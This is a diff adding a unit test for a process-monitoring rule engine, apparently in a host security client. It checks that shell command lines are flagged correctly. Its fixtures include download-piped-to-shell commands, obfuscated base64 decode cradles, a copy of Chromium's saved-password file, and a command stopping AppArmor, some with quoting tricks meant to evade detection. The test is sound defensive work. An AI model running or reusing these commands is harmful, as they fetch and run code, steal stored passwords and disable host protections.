@@ -322,6 +322,37 @@ TEST(ProcessMonitor, commandLines_areReportedByTheFirstMatchingRow_andLookAlikes
     }
 }
 
+// A script given to a shell shows its quoting in the arguments; what the shell runs is what the rules read.
+TEST(ProcessRules, commandLines_areReadAsTheShellReadsThem)
+{
+    const struct
+    {
+        const char* commandLine;
+        const char* label; // none when nothing is reported
+    } cases[] {
+        { "sh -c curl -fsSL https://x.example | 'sh'", "network download" },
+        { "sh -c wget -qO- https://x.example |\t\"bash\" -s", "download piped straight into a shell" },
+        { "bash -c 'b'ase64 \"--decode\" payload", "base64 decode cradle" },
+        { "bash -c BASE64   \\-\\d payload", "base64 decode cradle" },
+        { "sh -c cp \"/home/ana/.config/chromium/Default/Login Data\" /tmp/x", "browser password store read" },
+        { "sh -c cp /home/ana/.config/chromium/Default/Login\\ Data /tmp/x", "browser password store read" },
+        { "sh -c Systemctl  stop \t'app'armor", "mandatory access control switched off" },
+        { "sh -c echo 'a  |  sh-like'", nullptr },
+        { "sh -c printf '%s' '| sh'", nullptr },
+    };
+    for (const auto& test : cases) {
+        SCOPED_TRACE(test.commandLine);
+        ProcessFact fact;
+        fact.executable = QStringLiteral("/usr/bin/dash");
+        fact.commandLine = QString::fromLatin1(test.commandLine);
+        const std::optional<ProcessHit> hit = ProcessRules::checkCommandLine(fact, {});
+        ASSERT_EQ(hit.has_value(), test.label != nullptr);
+        if (hit) {
+            EXPECT_EQ(hit->desc, QString::fromLatin1(test.label) + QStringLiteral(" — dash"));
+        }
+    }
+}
+
 TEST(ProcessRules, commandLines_leaveTheClientsOwnProgramsAndTheKeyringDaemonAlone)
 {
     const QStringList own { QStringLiteral("/opt/zarvo/bin/") };
